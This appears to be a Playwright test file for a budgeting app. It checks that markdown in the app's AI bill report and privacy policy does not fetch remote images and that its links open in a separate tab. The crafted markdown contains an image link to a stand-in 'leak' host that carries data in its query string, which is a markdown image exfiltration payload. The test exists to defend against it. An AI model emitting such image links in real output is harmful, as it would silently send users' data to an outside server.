import { expect, type Locator, type Page, test } from '@playwright/test';
import { addUser, fakeHook } from './support/fake-api.ts';
import { entryPage, keyAmount, ledger, routePage } from './support/screens.ts';
import { newPhone, signInAs } from './support/sign-in.ts';

// Markdown from the server may name any address: a picture would be fetched from it, with what
// the text knows in its query, and a link would take the app's own page away.
const LEAK = 'http://leak.invalid/collect';
const TIPS = 'https://tips.invalid/budget';

const crafted = [
  '# 本月小结',
  '',
  `![午餐账单](${LEAK}?d=%E5%8D%88%E9%A4%90)`,
  '',
  `想省钱？看看[预算小技巧](${TIPS})。`,
  '',
].join('\n');

/** Every request the page makes to the leaking host. */
function leaks(page: Page): string[] {
  const seen: string[] = [];
  page.on('request', (request) => {
    if (request.url().startsWith('http://leak.invalid')) seen.push(request.url());
  });
  return seen;
}

/** The link opens in a tab of its own that cannot reach back, and the app stays where it was. */
async function opensOutside(page: Page, link: Locator): Promise<void> {
  await expect(link).toHaveAttribute('target', '_blank');
  await expect(link).toHaveAttribute('rel', /\bnoopener\b/);
  await page
    .context()
    .route(`${TIPS}*`, (route) => route.fulfill({ body: '<p>tips</p>', contentType: 'text/html' }));
  const appAddress = page.url();
  const [tab] = await Promise.all([page.context().waitForEvent('page'), link.click()]);
  await tab.waitForLoadState();
  expect(tab.url()).toBe(TIPS);
  expect(await tab.evaluate(() => window.opener)).toBeNull();
  await tab.close();
  expect(page.url()).toBe(appAddress);
}

async function signIn(page: Page): Promise<string> {
  const phone = newPhone('134');
  await addUser({ phone, nickname: '小读' });
  await signInAs(page, phone);
  return phone;
}

test('the AI report shows no remote picture, and its links open outside the app', async ({ page }) => {
  const seen = leaks(page);
  const phone = await signIn(page);
  await ledger(page).getByRole('button', { name: '添加记录' }).click();
  const entry = entryPage(page);
  await keyAmount(entry, '25');
  await entry.getByRole('button', { name: '完成', exact: true }).click();
  await expect(entry).toBeHidden();

  await fakeHook('/__fake/reports/next', { to: phone, report: crafted, intervalMs: 0 });
  await page.getByRole('tab', { name: '账单' }).click();
  await page.getByRole('tabpanel', { name: '账单' }).getByRole('button', { name: 'AI账单分析报告' }).click();
  const sheet = page.getByRole('dialog', { name: 'AI账单分析报告' });
  await expect(sheet.getByRole('link', { name: '预算小技巧' })).toBeVisible();
  await expect(sheet.getByRole('heading', { name: '本月小结' })).toBeVisible();
  // The picture is its description, a link for whoever wants to see it; nothing was fetched.
  await expect(sheet.getByRole('img')).toHaveCount(0);
  await expect(sheet.getByRole('link', { name: '午餐账单' })).toHaveAttribute(
    'href',
    `${LEAK}?d=%E5%8D%88%E9%A4%90`,
  );
  await page.screenshot({ path: 'e2e/screenshots/markdown-report.png' });
  await opensOutside(page, sheet.getByRole('link', { name: '预算小技巧' }));
  await expect(sheet).toBeVisible();
  expect(seen).toEqual([]);
});

test('the privacy policy shows no remote picture either, and its links open outside the app', async ({
  page,
}) => {
  const seen = leaks(page);
  const phone = await signIn(page);
  await fakeHook('/__fake/privacy-policy/addition', { to: phone, markdown: crafted });
  await page.getByRole('tablist').getByRole('tab', { name: '我的' }).click();
  await page
    .getByRole('tabpanel', { name: '我的' })
    .getByRole('button', { name: '隐私政策', exact: true })
    .click();
  const policy = routePage(page, '/privacy-policy');
  await expect(policy.getByRole('heading', { name: '本月小结' })).toBeVisible();
  await expect(policy.locator('img')).toHaveCount(0);
  await expect(policy.getByRole('link', { name: '午餐账单' })).toBeVisible();
  await opensOutside(page, policy.getByRole('link', { name: '预算小技巧' }));
  await expect(policy).toBeVisible();
  expect(seen).toEqual([]);
});
